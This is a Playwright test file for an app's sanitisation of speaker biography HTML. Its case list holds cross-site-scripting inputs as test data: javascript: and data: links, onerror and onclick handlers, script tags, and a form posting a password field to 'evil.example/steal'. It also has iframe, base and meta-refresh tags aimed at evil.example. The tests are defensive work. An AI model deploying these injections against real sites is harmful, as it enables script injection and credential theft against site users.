import { expect, resetService, takeRefusals, test } from './helpers';

/**
 * Service markup shown as formatted text, as Chromium parses it: each case is the about text of
 * one speaker, and what the speakers screen shows of it, written out.
 */
const CASES: [name: string, markup: string, shown: string][] = [
  ['a style attribute', '<p style="position:fixed;inset:0">cover</p>', '<p>cover</p>'],
  [
    'a style with a script address',
    '<div style="background:url(javascript:window.__hit=1)">bg</div>',
    '<div>bg</div>',
  ],
  ['a style element', '<style>body{display:none}</style><b>kept</b>', '<b>kept</b>'],
  [
    'a form and its controls',
    '<form action="https://evil.example/steal"><input name="pw" value="x"><button formaction="https://evil.example/">Go</button><textarea>t</textarea><select><option>o</option></select></form>after',
    'Got<option>o</option>after',
  ],
  [
    'frames and objects',
    '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">e',
    'e',
  ],
  [
    'an SVG link to a script',
    '<svg><a xlink:href="javascript:window.__hit=2"><text>s</text></a></svg>',
    '<svg><a><text>s</text></a></svg>',
  ],
  [
    'an SVG link to a page',
    '<svg><a xlink:href="https://example.org/s"><text>s</text></a></svg>',
    '<svg><a href="https://example.org/s" rel="noopener"><text>s</text></a></svg>',
  ],
  [
    'an SVG link by href to a script',
    '<svg><a href="javascript:window.__hit=3"><text>h</text></a></svg>',
    '<svg><a><text>h</text></a></svg>',
  ],
  [
    'an image map',
    '<map name="m"><area href="javascript:window.__hit=4"><area href="https://example.org/a"><area href="data:text/html,x"></map>',
    '<map name="m"><area><area href="https://example.org/a" rel="noopener"><area></map>',
  ],
  [
    'javascript: links',
    '<a href="javascript:window.__hit=5">j</a><a href=" JaVaScRiPt:window.__hit=6">k</a>',
    '<a>j</a><a>k</a>',
  ],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;window.__hit=7&lt;/script&gt;">d</a>', '<a>d</a>'],
  [
    'handlers and scripts',
    '<img src="https://example.org/i.png" onerror="window.__hit=8"><script>window.__hit=9</script><p onclick="window.__hit=10">p</p>',
    '<img src="https://example.org/i.png"><p>p</p>',
  ],
  [
    'markup hidden in an SVG style',
    '<svg><style><img src=x onerror=window.__hit=11></style><circle onload="window.__hit=12" r="2"/></svg>',
    '<svg></svg><img>',
  ],
  [
    'tags for the whole document',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css">m',
    'm',
  ],
  [
    'the target of a link',
    '<a href="https://example.org/p" target="_top">t</a>',
    '<a href="https://example.org/p" rel="noopener">t</a>',
  ],
  [
    'mail and telephone links',
    '<a href="mailto:info@example.org">m</a> <a href="tel:+431234">t</a>',
    '<a href="mailto:info@example.org" rel="noopener">m</a> <a href="tel:+431234" rel="noopener">t</a>',
  ],
  [
    'formatting',
    '<p><b>bold</b> <i>it</i> <u>u</u></p><ul><li>one</li></ul><h3>h</h3><img src="https://example.org/i.png" alt="i">',
    '<p><b>bold</b> <i>it</i> <u>u</u></p><ul><li>one</li></ul><h3>h</h3><img src="https://example.org/i.png" alt="i">',
  ],
];

test.beforeEach(async ({ page }) => {
  await resetService(page);
});

test('service markup keeps its formatting and loses styles, forms, scripts and foreign links, as Chromium reads it', async ({
  page,
  policyViolations,
}) => {
  const speakers = CASES.map(([name, markup], i) => ({
    id: i + 1,
    firstname: name,
    lastname: '',
    description: markup,
  }));
  await page.request.post('__control/reply?path=spkr_dtls', { data: JSON.stringify(speakers) });
  await page
    .context()
    .route('https://example.org/**', (r) => r.fulfill({ body: 'page', contentType: 'text/html' }));
  await page.goto('./');
  await page.locator('[id="101"]').click();
  await page.locator('#page1').getByRole('button', { name: 'Agenda' }).click();
  await page.locator('#agenda').click();
  await page.locator('#refresh_btn').click();
  await page.locator('#show_pgms .pgm-card').filter({ hasText: 'Late-Breaking Trials' }).first().click();
  await page.locator('#spkr').click();
  const blocks = page.locator('#spkr_list_dtls .speaker');
  await expect(blocks).toHaveCount(CASES.length);
  const shown = await blocks.evaluateAll((els) =>
    els.map((e) => [e.querySelector('b')?.textContent?.trim(), e.querySelector('.speaker-about')?.innerHTML]),
  );
  expect(shown).toEqual(CASES.map(([name, , markup]) => [name, markup]));

  // the SVG link opens its page in the in-app browser, not in the app's view
  const popup = page.waitForEvent('popup');
  await blocks.nth(6).locator('svg a').dispatchEvent('click');
  expect((await popup).url()).toBe('https://example.org/s');
  await expect(page.locator('#spkr_dtls')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
  // a picture of a host other than the app's and the service's is not loaded
  const refused = takeRefusals(policyViolations, (v) => v.directive === 'img-src');
  expect(new Set(refused.map((v) => v.blocked))).toEqual(new Set(['https://example.org/i.png']));
});
